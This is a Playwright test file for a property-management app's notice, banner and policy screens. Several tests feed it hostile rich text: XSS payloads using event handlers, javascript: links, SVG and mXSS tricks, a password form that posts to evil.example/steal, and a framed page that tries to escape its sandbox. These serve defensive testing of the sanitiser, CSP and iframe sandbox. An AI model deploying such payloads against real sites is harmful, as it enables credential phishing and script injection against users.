import type { Frame, Page } from '@playwright/test'
import { test, expect, screenTitle, backArrow, DEMO_COMMUNITY, DEMO_TOKEN, frames, fromSanitiser, lastBody, picturesSettled, routerSettled, toastText, waitForCall } from './support'

/**
 * Spread into the screen's parameters where a test passes its own. An object passed this way
 * stands for the full set, as the test that gives only a token shows, so token and community must
 * be repeated in it.
 */
const creds = { token: DEMO_TOKEN, communityCode: DEMO_COMMUNITY }
const items = (page: Page) => page.locator('.notices__item')
const frame = (page: Page) => page.locator('iframe.banner-content__frame')
/** A record the back end would never send, as a reply. */
const record = (fields: object) => ({ resultCode: 0, resultDesc: 'success', data: { id: 'EVIL', title: '测试', linkUrl: '', markdownText: '', ...fields } })

/** Scrolls the lazy list until its end text shows. */
async function scrollToEnd(page: Page) {
  // Repeats scroll and check together, since a page of entries loaded by one scroll pushes the
  // bottom further down.
  await expect(async () => {
    await page.evaluate(() => window.scrollTo(0, document.body.scrollHeight))
    await expect(page.getByText('没有更多了')).toBeVisible({ timeout: 500 })
  }).toPass()
}

/** The framed page once it has loaded. */
async function framedPage(page: Page): Promise<Frame> {
  const handle = await frame(page).elementHandle()
  const inner = await handle!.contentFrame()
  // Waits for an element near the end of the linked page, so that its height is real before
  // anything is measured. Being in the document is enough, as the frame may cut it off from view.
  await inner!.waitForSelector('#bottom', { state: 'attached' })
  return inner!
}

/** Wheels over the frame and tells how far its page scrolled. */
async function wheelOverFrame(page: Page, inner: Frame): Promise<number> {
  // The box is measured against the app's viewport, which is also what the mouse coordinates refer
  // to.
  const box = (await frame(page).boundingBox())!
  const outerBefore = await page.evaluate(() => window.scrollY)
  // The pointer goes to the middle of the frame, 200 px below its top but never lower than 700. A
  // frame starting at 620 would give 820, which is held at 700 to keep the pointer on the visible
  // part.
  await page.mouse.move(box.x + box.width / 2, Math.min(box.y + 200, 700))
  await page.mouse.wheel(0, 600)
  // One of the two takes the wheel: once either has moved, it is known which.
  const scrolled = async () => (await page.evaluate(() => window.scrollY)) !== outerBefore || (await inner.evaluate(() => window.scrollY)) > 0
  // The wheel call returns before any scrolling is done. Without this wait, a result of 0 could
  // merely mean that the wheel had not taken effect yet; if neither page moves, the poll fails.
  await expect.poll(scrolled, { message: 'the wheel scrolls the screen or the framed page' }).toBe(true)
  return inner.evaluate(() => window.scrollY)
}

test.describe('notices', () => {
  test('read a notice with a link and one with rich text, and come back to the list each time', async ({ page, openScreen, backEnd, native }) => {
    await openScreen('/notice')
    await expect(screenTitle(page)).toHaveText('社区公告')
    await expect(page.getByText('这里有最新的通知、公告、公示待您查收')).toBeVisible()
    await scrollToEnd(page)
    expect(await lastBody(backEnd, '/pms/banner/list')).toEqual({ type: 2, communityCode: DEMO_COMMUNITY })
    await expect(items(page)).toHaveCount(5)
    const titles = await items(page).locator('.notices__title').allTextContents()
    expect(titles[0]).toBe('关于二次供水水箱清洗的停水通知')
    // Notices without a picture show only title and time.
    const withoutPicture = items(page).filter({ hasText: '2025年第二季度物业费收支公示' })
    await expect(withoutPicture.locator('img')).toHaveCount(0)
    await expect(withoutPicture).toContainText('2025-06-05 10:00')
    await expect(items(page).filter({ hasText: '端午节' }).locator('img')).toBeVisible()
    await page.evaluate(() => window.scrollTo(0, 0))

    // A record with a link and rich text shows only the linked page, cut at 800 px.
    await items(page).filter({ hasText: '端午节' }).click()
    await expect(page).toHaveURL(new RegExp(`#/notice/Detail\\?id=N202&from=h5&token=${DEMO_TOKEN}&communityCode=${DEMO_COMMUNITY}$`))
    await expect(screenTitle(page)).toHaveText('详情')
    await expect(frame(page)).toHaveAttribute('src', new RegExp(`^${backEnd.url}/api/files/page-dragon-boat\\.html$`))
    await expect(frame(page)).toHaveAttribute('scrolling', 'no')
    expect((await frame(page).boundingBox())?.height).toBe(800)
    await expect(page.getByText('活动详情见链接页面。')).toHaveCount(0)
    const inner = await framedPage(page)
    expect(await inner.evaluate(() => document.documentElement.scrollHeight)).toBeGreaterThan(800)
    expect(await wheelOverFrame(page, inner)).toBe(0)

    await backArrow(page).click()
    await expect(page).toHaveURL(/#\/notice\?/)
    await items(page).filter({ hasText: '物业费收支公示' }).click()
    await expect(page).toHaveURL(/id=N203&from=h5/)
    await expect(page.locator('.banner-content__text table')).toContainText('386,520.00')
    await expect(frame(page)).toHaveCount(0)
    // Reloaded by its web view, the page starts afresh: the address alone names the community.
    await page.reload()
    await expect(page.locator('.banner-content__text table')).toContainText('386,520.00')
    await expect(toastText(page)).toHaveCount(0)
    expect((await backEnd.requests('/pms/banner/N203')).length).toBe(2)
    await backArrow(page).click()
    await expect(page).toHaveURL(/#\/notice\?/)

    // The list always closes.
    await backArrow(page).click()
    await waitForCall(page, 'close')
    expect(await native.calls('close')).toHaveLength(1)
  })

  test('the same kind of linked page scrolls inside the banner screen, whose arrow closes', async ({ page, openScreen, native }) => {
    await openScreen('/bannerInfo', { ...creds, id: 'B101' })
    await expect(screenTitle(page)).toHaveText('详情')
    await expect(frame(page)).toHaveAttribute('scrolling', 'auto')
    expect((await frame(page).boundingBox())?.height).toBe(800)
    const inner = await framedPage(page)
    expect(await wheelOverFrame(page, inner)).toBeGreaterThan(0)
    await backArrow(page).click()
    await waitForCall(page, 'close')
    expect(await native.calls('close')).toHaveLength(1)

    await openScreen('/bannerInfo', { ...creds, id: 'B102' })
    await expect(page.locator('.banner-content__text h3')).toHaveText('社区便民服务指南')
  })

  test('a notice opened by the native app closes on its arrow', async ({ page, openScreen, native }) => {
    await openScreen('/notice/Detail', { ...creds, id: 'N201' })
    await expect(page.locator('.banner-content__text strong')).toHaveText('6月15日（周日）8:00—18:00')
    await backArrow(page).click()
    await waitForCall(page, 'close')
    expect(await native.calls('close')).toHaveLength(1)
  })

  test('a community without notices shows the line and the end text only', async ({ page, openScreen }) => {
    await openScreen('/notice', { token: DEMO_TOKEN, communityCode: 'C003' })
    await expect(page.getByText('这里有最新的通知、公告、公示待您查收')).toBeVisible()
    await expect(page.getByText('没有更多了')).toBeVisible()
    await expect(items(page)).toHaveCount(0)
  })

  test('a failed list says so and loads on a tap; a reply without a list ends it empty', async ({ page, openScreen, backEnd }) => {
    await backEnd.fault({ path: '/pms/banner/list', status: 500, json: { resultCode: 500, resultDesc: '服务器繁忙', data: null }, times: 1 })
    await openScreen('/notice')
    await expect(toastText(page)).toHaveText('服务器繁忙')
    await page.getByText('加载失败，点击重新加载').click()
    await expect(items(page)).toHaveCount(5)

    await backEnd.fault({ path: '/pms/banner/list', json: { resultCode: 0, resultDesc: 'success', data: { list: [] } } })
    await page.reload()
    await expect(page.getByText('没有更多了')).toBeVisible()
    await expect(items(page)).toHaveCount(0)
  })

  test('a failed detail offers a retry and keeps the arrow working', async ({ page, openScreen, backEnd }) => {
    await openScreen('/notice')
    await expect(items(page)).toHaveCount(5)
    await backEnd.fault({ path: '/pms/banner/:id', drop: true })
    await items(page).first().click()
    await expect(page.getByText('加载失败，点击重新加载')).toBeVisible()
    await expect(page.locator('body')).not.toContainText(/undefined|null|NaN/)
    await backArrow(page).click()
    await expect(page).toHaveURL(/#\/notice\?/)
  })
})

test.describe('hostile notice content', () => {
  const HOSTILE = [
    '<p class="kept">停水通知正文</p>',
    '<script>window.__pwned = "script"</script>',
    '<img src="/api/files/none.png" onerror="window.__pwned = \'onerror\'">',
    '<a id="js-link" href="javascript:window.__pwned = \'link\'">查看详情</a>',
    '<a id="js-entity" href="jav&#x09;ascript&colon;window.__pwned=\'entity\'">再看</a>',
    '<svg onload="window.__pwned = \'svg onload\'"><a id="svg-link" xlink:href="javascript:window.__pwned=\'svg link\'"><text x="10" y="20">点我</text></a>',
    '<animate attributeName="href" values="javascript:window.__pwned=\'animate\'"/><script>window.__pwned = "svg script"</script></svg>',
    '<iframe srcdoc="<script>parent.__pwned = \'srcdoc\'</script>"></iframe>',
    '<form action="javascript:window.__pwned=\'form\'"><button id="js-submit">提交</button></form>',
    '<math><mtext><table><mglyph><style><img src=/api/files/none.png onerror="window.__pwned=\'mxss\'">',
    '<details open ontoggle="window.__pwned=\'toggle\'">x</details>',
    '<object data="javascript:window.__pwned=\'object\'"></object>',
  ].join('')

  test('rich text runs nothing, whatever it carries, and keeps its text', async ({ page, openScreen, backEnd, policyReports }) => {
    await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ markdownText: HOSTILE }) })
    await openScreen('/notice/Detail', { ...creds, id: 'EVIL', from: 'h5' })
    await expect(page.locator('.banner-content__text .kept')).toHaveText('停水通知正文')
    // A handler left on a picture would have run on its load or error by now.
    await picturesSettled(page)
    for (const target of ['#js-link', '#js-entity', '#svg-link', '#js-submit']) {
      const el = page.locator(target)
      if (await el.count()) await el.click({ force: true })
    }
    await frames(page)
    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
    const content = page.locator('.banner-content__text')
    await expect(content.locator('script, iframe, object, embed')).toHaveCount(0)
    const risky = await content.evaluate((root) =>
      [...root.querySelectorAll('*')].flatMap((el) => [...el.attributes].filter((a) => /^on/i.test(a.name) || /javascript:/i.test(a.value)).map((a) => a.name)),
    )
    expect(risky).toEqual([])
    await expect(page).toHaveURL(/id=EVIL/)
    // What the policy reported was seen only while the sanitiser parsed the markup.
    expect(policyReports.take(fromSanitiser).length).toBeGreaterThan(0)
  })

  test('rich text shaped to take the page stays inside its box, under a bar whose arrow still works', async ({ page, openScreen, backEnd, policyReports }) => {
    const markup = [
      '<p class="kept" style="color: #d00; position: relative; top: -300px">停水通知正文</p>',
      '<style>@import url(https://evil.example/a.css); body { display: none }</style>',
      '<div class="cover" style="position: fixed; inset: 0; width: 100vw; height: 100vh; z-index: 2147483647; background: #fff; transform: translateY(-80px)">请重新登录</div>',
      '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>登录</button></form>',
      '<a class="out" href="https://www.example.com/more" target="_top">更多</a>',
    ].join('')
    await page.route(/evil\.example/, (route) => route.abort())
    await openScreen('/notice')
    await backEnd.fault({ path: '/pms/banner/:id', json: record({ markdownText: markup }) })
    await items(page).first().click()
    await expect(page.locator('.banner-content__text .kept')).toHaveText('停水通知正文')
    await expect(page.locator('.kept')).toHaveAttribute('style', 'color: rgb(221, 0, 0)')
    await expect(page.locator('body')).toBeVisible()
    await expect(page.locator('.banner-content form, .banner-content input, .banner-content style')).toHaveCount(0)
    const box = (await page.locator('.banner-content__text').boundingBox())!
    const cover = (await page.locator('.cover').boundingBox())!
    expect(cover.y).toBeGreaterThanOrEqual(box.y)
    expect(cover.y + cover.height).toBeLessThanOrEqual(box.y + box.height + 1)
    await expect(page.locator('.out')).toHaveAttribute('target', '_blank')
    await expect(page.locator('.out')).toHaveAttribute('rel', 'noopener noreferrer')
    // A real tap, which fails when anything covers the arrow.
    await backArrow(page).click({ timeout: 2000 })
    await expect(page).toHaveURL(/#\/notice\?/)
    policyReports.take(fromSanitiser)
  })

  test('without the sanitiser, the host page\'s policy alone stops a hostile notice', async ({ page, openScreen, backEnd, policyReports, pageErrors }) => {
    const requests: string[] = []
    page.on('request', (r) => void (/evil\.example/.test(r.url()) && requests.push(r.url())))
    await page.route(/evil\.example/, (route) => route.abort())
    await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ markdownText: '<p>停水通知</p>' }) })
    await openScreen('/notice/Detail', { ...creds, id: 'EVIL', from: 'h5' })
    await expect(page.locator('.banner-content__text')).toHaveText('停水通知')
    // What the sanitiser would have taken out, written into the notice's text through the
    // browser's own inspector, past the sanitiser and the page's Trusted Types: only the policy stands in its way.
    const markup = [
      '<p class="kept">停水通知正文</p>',
      '<img src="/api/files/none.png" onerror="window.__pwned = \'onerror\'">',
      '<a id="js-link" href="javascript:window.__pwned = \'link\'">查看详情</a>',
      '<style>body { display: none }</style>',
      '<base href="https://evil.example/">',
      '<object data="https://evil.example/x.swf" type="application/x-shockwave-flash"></object>',
      '<iframe src="http://evil.example/frame"></iframe>',
      '<form id="steal" action="http://evil.example/steal" method="post"><input name="password" value="123456"><button id="login">登录</button></form>',
    ].join('')
    const inspector = await page.context().newCDPSession(page)
    const { root } = await inspector.send('DOM.getDocument')
    const { nodeId } = await inspector.send('DOM.querySelector', { nodeId: root.nodeId, selector: '.banner-content__text' })
    await inspector.send('DOM.setOuterHTML', { nodeId, outerHTML: `<div class="banner-content__text">${markup}</div>` })
    // The markup really is in the page, unsanitised.
    await expect(page.locator('.banner-content__text form#steal')).toHaveCount(1)
    await page.locator('#js-link').click()
    // Tapped from the page, so the test does not wait on a navigation the policy never lets start.
    await page.evaluate(() => document.getElementById('login')!.click())
    // Every refusal reported: the picture's handler, the link and the submission have all been tried.
    const expected = ['base-uri', 'form-action', 'frame-src', 'object-src', 'script-src-attr', 'script-src-elem', 'style-src-elem']
    await expect.poll(() => expected.filter((d) => !policyReports.seen.some((r) => r.directive === d)), { message: 'refusals not yet reported' }).toEqual([])
    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
    // Read at once: Playwright still counts the refused submission as a navigation on its way.
    expect(await page.evaluate(() => location.href)).toMatch(/id=EVIL/)
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
    expect(requests).toEqual([])
    const refused = new Set(policyReports.take().map((r) => r.directive))
    expect([...refused]).toEqual(expect.arrayContaining(expected))
    // The refusals' console lines are the reports just claimed.
    pageErrors.splice(0, pageErrors.length, ...pageErrors.filter((e) => !/Failed to load resource/.test(e)))
  })

  for (const linkUrl of ['javascript:parent.__pwned="frame"', ' JavaScript:parent.__pwned="frame"', 'data:text/html,<script>parent.__pwned="data"</script>']) {
    test(`a link that is no web address is never framed: ${linkUrl.slice(0, 16)}`, async ({ page, openScreen, backEnd }) => {
      await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ linkUrl, markdownText: '<p class="kept">请到物业服务中心查看</p>' }) })
      await openScreen('/bannerInfo', { ...creds, id: 'EVIL' })
      await expect(page.locator('.banner-content__text .kept')).toHaveText('请到物业服务中心查看')
      await expect(page.locator('iframe')).toHaveCount(0)
      await frames(page)
      expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
    })
  }
})

test.describe('linked pages in the frame', () => {
  /** A linked page that tries, as it loads, to reach the app, prompt the native side, open a window and move the app's page. */
  const ESCAPING_PAGE = `<!doctype html><meta charset="utf-8"><body>
<a id="top" href="https://notice.example.com/away" target="_top">打开</a>
<a id="blank" href="https://notice.example.com/away" target="_blank">新窗口</a>
<form id="form" action="https://notice.example.com/posted" method="post"><input name="q" value="1"><button id="send">提交</button></form>
<script>
const tried = {}
const attempt = (name, fn) => { try { tried[name] = String(fn()) } catch (e) { tried[name] = 'refused' } }
attempt('origin', () => self.origin)
attempt('storage', () => (localStorage.setItem('k', '1'), 'works'))
attempt('parentAddress', () => parent.location.href)
attempt('bridge', () => typeof parent.__native)
attempt('prompt', () => prompt('{"sysFunc":"getToken:"}', ''))
attempt('popup', () => window.open('https://notice.example.com/popup') ? 'opened' : 'none')
attempt('top', () => { top.location.href = 'https://notice.example.com/away'; return 'asked' })
document.body.dataset.tried = JSON.stringify(tried)
</script>`

  // The framed page writes data-tried as the last step of its script, so waiting for that
  // attribute means all its attempts are over. Each value is the result turned into text, or
  // 'refused' if the attempt threw.
  async function framed(page: Page) {
    const inner = (await frame(page).elementHandle())!.contentFrame()
    const f = (await inner)!
    await f.waitForSelector('body[data-tried]', { state: 'attached' })
    return { frame: f, tried: JSON.parse((await f.locator('body').getAttribute('data-tried'))!) as Record<string, string> }
  }

  /** The frame's own complaints about what its sandbox refused are expected here. */
  const sandboxComplaints = (errors: string[]) => errors.splice(0, errors.length, ...errors.filter((e) => !/sandbox|allow-modals|allow-popups|Unsafe attempt|Blocked/i.test(e)))

  test('a page of another origin runs its scripts and forms as an origin of its own, and cannot reach the app, prompt, open windows or move the page', async ({ page, openScreen, backEnd, pageErrors }) => {
    // An entry is undefined when the request carried no Referer header, which is what the first
    // one is expected to be.
    const referrers: (string | undefined)[] = []
    const windows: string[] = []
    const dialogs: string[] = []
    // New windows show up as pages of the context, not of this page, so they are listened for
    // there.
    page.context().on('page', (p) => void windows.push(p.url()))
    // A listener that did not close the dialog would leave the page blocked, so each one is noted
    // and then dismissed.
    page.on('dialog', (d) => void (dialogs.push(d.message()), d.dismiss()))
    // One route plays the whole site: an address ending in /posted answers with the confirmation,
    // any other with the escaping page. The framed page is requested first, so referrers[0]
    // belongs to it.
    await page.route('https://notice.example.com/**', (route) => {
      referrers.push(route.request().headers().referer)
      const posted = route.request().url().endsWith('/posted')
      return route.fulfill({ contentType: 'text/html; charset=utf-8', body: posted ? '<p id="posted">已提交</p>' : ESCAPING_PAGE })
    })
    await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ linkUrl: 'https://notice.example.com/page' }) })
    await openScreen('/bannerInfo', { ...creds, id: 'EVIL' })
    // Without allow-same-origin the page gets an origin of its own, and without allow-modals,
    // allow-popups and the top navigation permission the rest of its attempts fail.
    await expect(frame(page)).toHaveAttribute('sandbox', 'allow-scripts allow-forms')
    await expect(frame(page)).toHaveAttribute('referrerpolicy', 'no-referrer')
    const { frame: inner, tried } = await framed(page)
    // The quoted 'null' values are texts: the opaque origin reads as null, and a blocked prompt
    // returns null, which the page turned into text. The popup gives 'none' because window.open
    // returned nothing, while 'refused' marks attempts that threw.
    expect(tried).toMatchObject({ origin: 'null', storage: 'refused', parentAddress: 'refused', bridge: 'refused', prompt: 'null', popup: 'none', top: 'refused' })
    // Taps inside the page: neither link leaves the app or opens a window.
    await inner.locator('#top').click()
    await inner.locator('#blank').click()
    // Its own form works, inside the frame; by its answer the links' taps have long been refused.
    await inner.locator('#send').click()
    // Waits for the form's answer before addresses, windows and dialogs are checked, so that the
    // effects of the earlier taps have had time to show.
    await expect(page.frameLocator('iframe.banner-content__frame').locator('#posted')).toHaveText('已提交')
    expect(page.url()).toMatch(/#\/bannerInfo\?/)
    expect(windows).toEqual([])
    expect(dialogs).toEqual([])
    // The app's address (its path, at least) is never sent to the linked page.
    expect(referrers[0]).toBeUndefined()
    sandboxComplaints(pageErrors)
  })

  test('a page of the app\'s own origin is framed as an origin of its own', async ({ page, openScreen, backEnd, pageErrors }) => {
    const own = `${backEnd.url}/api/files/uploaded-page.html`
    // The route answers in the browser, so no such file has to exist on the back end, yet the
    // page's address has the app's own origin.
    await page.route(own, (route) => route.fulfill({ contentType: 'text/html', body: ESCAPING_PAGE }))
    await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ linkUrl: own }) })
    await openScreen('/notice/Detail', { ...creds, id: 'EVIL', from: 'h5' })
    await expect(frame(page)).toHaveAttribute('sandbox', 'allow-scripts allow-forms')
    const { tried } = await framed(page)
    // The results are the same as for a foreign page. Sharing the address would normally let it
    // read the app's location and storage, so it is the sandbox that refuses here.
    expect(tried).toMatchObject({ origin: 'null', storage: 'refused', parentAddress: 'refused', bridge: 'refused', prompt: 'null', popup: 'none', top: 'refused' })
    expect(page.url()).toMatch(/#\/notice\/Detail\?/)
    sandboxComplaints(pageErrors)
  })
})

test.describe('history while a linked page is framed', () => {
  /** A partner page that steps the history back when tapped. */
  const STEPPING_PAGE = '<!doctype html><meta charset="utf-8"><body><button id="back" onclick="history.back(); document.body.dataset.stepped = \'1\'">返回上一页</button><p id="bottom">partner</p>'

  test('neither the framed page nor any other step the app did not take leaves the notice; the arrow still does', async ({ page, openScreen, backEnd }) => {
    await backEnd.fault({ method: 'GET', path: '/files/stepping-page.html', raw: STEPPING_PAGE })
    await openScreen('/notice')
    await expect(items(page)).toHaveCount(5)
    await backEnd.fault({ path: '/pms/banner/:id', json: record({ linkUrl: `${backEnd.url}/api/files/stepping-page.html` }) })
    await items(page).first().click()
    await expect(page).toHaveURL(/#\/notice\/Detail\?/)
    const detail = page.url()
    const inner = await framedPage(page)
    await inner.locator('#back').click()
    await inner.waitForSelector('body[data-stepped]', { state: 'attached' })
    await frames(page)
    expect(page.url()).toBe(detail)

    // A step from outside the frame too (the engine's own history): taken back, the screen stays.
    const popped = await page.evaluate(
      () =>
        new Promise<string[]>((done) => {
          const seen: string[] = []
          addEventListener('popstate', () => seen.push(location.hash.replace(/\?.*$/, '')) === 2 && done(seen))
          history.back()
        }),
    )
    expect(popped).toEqual(['#/notice', '#/notice/Detail'])
    await routerSettled(page)
    expect(page.url()).toBe(detail)
    await expect(frame(page)).toBeVisible()
    expect((await backEnd.requests('/pms/banner/list')).length).toBe(1)

    // The app's own step goes through.
    await backArrow(page).click()
    await expect(page).toHaveURL(/#\/notice\?/)
    await expect(items(page)).toHaveCount(5)
  })

  test('without a frame, the history moves the app as ever', async ({ page, openScreen }) => {
    await openScreen('/notice')
    await items(page).filter({ hasText: '物业费收支公示' }).click()
    await expect(page.locator('.banner-content__text table')).toBeVisible()
    await page.evaluate(() => history.back())
    await expect(page).toHaveURL(/#\/notice\?/)
    await expect(items(page)).toHaveCount(5)
  })
})

test.describe('policy pages', () => {
  // The heading must match in full, while the closing text may be part of a longer passage.
  // Together they show that the policy is there from its sections down to the later text.
  for (const { path, title, heading, closing } of [
    { path: '/policy/privacy', title: '隐私协议', heading: '三、我们如何共享、转让、委托处理和公开披露您的个人信息', closing: '本版本生效日期：2021年5月16日' },
    { path: '/policy/user/agreement', title: '用户协议', heading: '5. Cookie的使用', closing: 'b) 在使用本应用服务进行网上交易时' },
  ]) {
    test(`${title}: its sections, and an arrow that closes also when opened from the menu`, async ({ page, openScreen, native, backEnd }) => {
      await openScreen('/')
      await page.getByText(title, { exact: true }).click()
      await expect(page).toHaveURL(new RegExp(`#${path}$`))
      await expect(screenTitle(page)).toHaveText(title)
      await expect(page.getByText(heading, { exact: true })).toBeVisible()
      await expect(page.locator('.policy-text')).toContainText(closing)
      await expect(page.locator('body')).not.toContainText(/undefined|null|NaN/)
      // Counted before the tap and compared afterwards, so the arrow is shown to cause no call to
      // the back end.
      const requests = (await backEnd.requests()).length
      await backArrow(page).click()
      await waitForCall(page, 'close')
      expect(await native.calls('close')).toHaveLength(1)
      // The menu was the previous entry, yet the address stays on the policy: the arrow closes and
      // does not step back.
      await expect(page).toHaveURL(new RegExp(`#${path}$`))
      expect((await backEnd.requests()).length).toBe(requests)
    })
  }

  test('the privacy policy lists each kit with its provider page, opened in the web view', async ({ page, openScreen }) => {
    await openScreen('/policy/privacy')
    const links = page.locator('.policy-text a')
    // The count is awaited first, because evaluateAll reads whatever is there at that moment
    // without waiting.
    await expect(links).toHaveCount(3)
    // Text and address are read side by side, so a link that shows one address and opens another
    // would fail. The null expected for target means that the attribute is absent and the link
    // opens in the same view.
    const shown = await links.evaluateAll((as) => as.map((a) => [a.textContent, a.getAttribute('href'), a.getAttribute('target')]))
    expect(shown).toEqual([
      ['https://umeng.example.com/privacy', 'https://umeng.example.com/privacy', null],
      ['https://wechat.example.com/privacy', 'https://wechat.example.com/privacy', null],
      ['https://alipay.example.com/privacy', 'https://alipay.example.com/privacy', null],
    ])
    for (const kit of ['1. 友盟 SDK', '2. 微信 SDK', '3. 支付宝 SDK']) await expect(page.getByText(kit, { exact: true })).toBeVisible()
    await expect(page.locator('.policy-text')).toContainText('支付宝、微信支付、银联和网联')
  })

  test('the second app\'s policy has a centred title and no bar at all', async ({ page, openScreen }) => {
    await openScreen('/agreement')
    await expect(page.locator('.app-privacy__title')).toHaveText('《物业服务隐私政策》')
    expect(await page.locator('.app-privacy__title').evaluate((el) => getComputedStyle(el).textAlign)).toBe('center')
    // The role banner is the accessibility name of a page's header bar and has nothing to do with
    // the app's banners.
    await expect(page.getByRole('banner')).toHaveCount(0)
    await expect(page.locator('.policy-text')).toContainText('更新日期：2021年8月')
  })

  test('without a community the policy is held back with the guard\'s message', async ({ page, openScreen }) => {
    // Only the token is passed, so the community is missing and the guard steps in.
    await openScreen('/policy/privacy', { token: DEMO_TOKEN })
    await expect(toastText(page)).toHaveText('请选择社区')
    await expect(page.locator('.policy-text')).toHaveCount(0)
  })
})

test.describe('feature introduction page', () => {
  test('is GB2312, says so, and reads correctly only as GB2312', async ({ page, backEnd, request, pageErrors }) => {
    // The fixture is set up because the test asks for it by name; void marks its value as unused
    // on purpose.
    void pageErrors
    const response = await request.get(`${backEnd.url}/introduce/`)
    expect(response.headers()['content-type']).toBe('text/html; charset=gb2312')
    // The raw bytes are fetched apart from the browser, so the encoding can be judged before
    // anything has decoded it.
    const bytes = await response.body()
    // Browsers look for the charset tag within the first 1024 bytes. Reading them as latin1 turns
    // each byte into one character, so the ASCII tag can be found without trusting any encoding.
    expect(bytes.subarray(0, 1024).toString('latin1')).toMatch(/<meta[^>]*charset=gb2312/i)
    expect(new TextDecoder('gb2312').decode(bytes)).toContain('业主App功能介绍')
    // In fatal mode the decoder throws on bytes that are not valid UTF-8 instead of putting
    // replacement characters in their place.
    expect(() => new TextDecoder('utf-8', { fatal: true }).decode(bytes)).toThrow()

    await page.goto(`${backEnd.url}/introduce/`)
    // The web's encoding standard treats the label gb2312 as GBK, so that is the name the browser
    // reports.
    expect(await page.evaluate(() => document.characterSet)).toBe('GBK')
    await expect(page.locator('h1')).toHaveText('业主App功能介绍')
    // Given an array, the check wants exactly these six headings in this order.
    await expect(page.locator('h2')).toHaveText(['一、注册与登录', '二、首页', '三、邻里', '四、服务', '五、活动', '六、我的'])
    await expect(page.getByText('4.5 物业缴费', { exact: false })).toBeVisible()
    await expect(page.locator('script')).toHaveCount(0)
  })
})
